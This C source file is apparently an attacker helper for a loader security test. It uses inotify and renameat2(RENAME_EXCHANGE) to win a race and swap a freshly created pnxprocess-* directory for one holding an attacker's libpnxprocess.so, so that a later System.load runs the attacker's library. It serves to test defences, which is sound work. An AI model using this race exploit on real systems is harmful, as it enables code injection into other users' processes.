// SPDX-License-Identifier: Apache-2.0
// The attacker's tool in LoaderAttackTest for a base directory that the
// attacker may write to without the sticky bit, through a group that their
// process holds or an access list that names them:
//   exchange_racer BASE LIBRARY LOG
// It watches BASE with inotify. When a directory pnxprocess-* appears there
// and BASE is read after it (the loader's sweep, which comes after its checks
// of the directory it made and before it writes and loads its copy), it
// swaps that directory for one of its own holding LIBRARY as
// libpnxprocess.so, in one renameat2(RENAME_EXCHANGE), and appends the name
// that it swapped to LOG. The loader's later System.load, by path, then finds
// the attacker's library. Run it as the attacker; it runs until killed.
#define _GNU_SOURCE
#include <errno.h>
#include <fcntl.h>
#include <limits.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

static const char prefix[] = "pnxprocess-";

/* Makes BASE/.pnx-evil-N holding a copy of the library; its name goes to name. */
static int prepare(int base, const char *library, unsigned n, char *name, size_t size) {
  snprintf(name, size, ".pnx-evil-%u", n);
  if (mkdirat(base, name, 0755) == -1) {
    perror(name);
    return -1;
  }
  int dir = openat(base, name, O_RDONLY | O_DIRECTORY);
  int from = open(library, O_RDONLY);
  int to = dir == -1 ? -1 : openat(dir, "libpnxprocess.so", O_WRONLY | O_CREAT | O_EXCL, 0755);
  int ok = from != -1 && to != -1;
  char chunk[65536];
  for (ssize_t got; ok && (got = read(from, chunk, sizeof chunk)) > 0;) {
    ok = write(to, chunk, (size_t)got) == got;
  }
  if (!ok) {
    perror(library);
  }
  if (from != -1) {
    close(from);
  }
  if (to != -1) {
    close(to);
  }
  if (dir != -1) {
    close(dir);
  }
  return ok ? 0 : -1;
}

int main(int argc, char **argv) {
  if (argc != 4) {
    fprintf(stderr, "usage: %s BASE LIBRARY LOG\n", argv[0]);
    return 2;
  }
  int base = open(argv[1], O_RDONLY | O_DIRECTORY);
  int watch = inotify_init1(IN_CLOEXEC);
  if (base == -1 || watch == -1 || inotify_add_watch(watch, argv[1], IN_CREATE | IN_ACCESS) == -1) {
    perror(argv[1]);
    return 1;
  }
  unsigned made = 0;
  char evil[64];
  if (prepare(base, argv[2], made++, evil, sizeof evil) == -1) {
    return 1;
  }
  // Ready: the test waits for this line before it starts a victim.
  printf("watching %s\n", argv[1]);
  fflush(stdout);
  char pending[NAME_MAX + 1] = "";
  char events[64 * (sizeof(struct inotify_event) + NAME_MAX + 1)]
      __attribute__((aligned(__alignof__(struct inotify_event))));
  for (;;) {
    ssize_t got = read(watch, events, sizeof events);
    if (got <= 0) {
      if (got == -1 && errno == EINTR) {
        continue;
      }
      perror("inotify");
      return 1;
    }
    for (char *at = events; at < events + got;) {
      const struct inotify_event *event = (const struct inotify_event *)at;
      at += sizeof *event + event->len;
      if ((event->mask & IN_CREATE) && (event->mask & IN_ISDIR) && event->len > 0 &&
          strncmp(event->name, prefix, sizeof prefix - 1) == 0) {
        snprintf(pending, sizeof pending, "%s", event->name);
      } else if ((event->mask & IN_ACCESS) && (event->len == 0 || event->name[0] == '\0') && pending[0] != '\0') {
        if (renameat2(base, pending, base, evil, RENAME_EXCHANGE) == 0) {
          FILE *log = fopen(argv[3], "a");
          if (log != NULL) {
            fprintf(log, "%s/%s\n", argv[1], pending);
            fclose(log);
          }
          if (prepare(base, argv[2], made++, evil, sizeof evil) == -1) {
            return 1;
          }
        }
        pending[0] = '\0';
      }
    }
  }
}
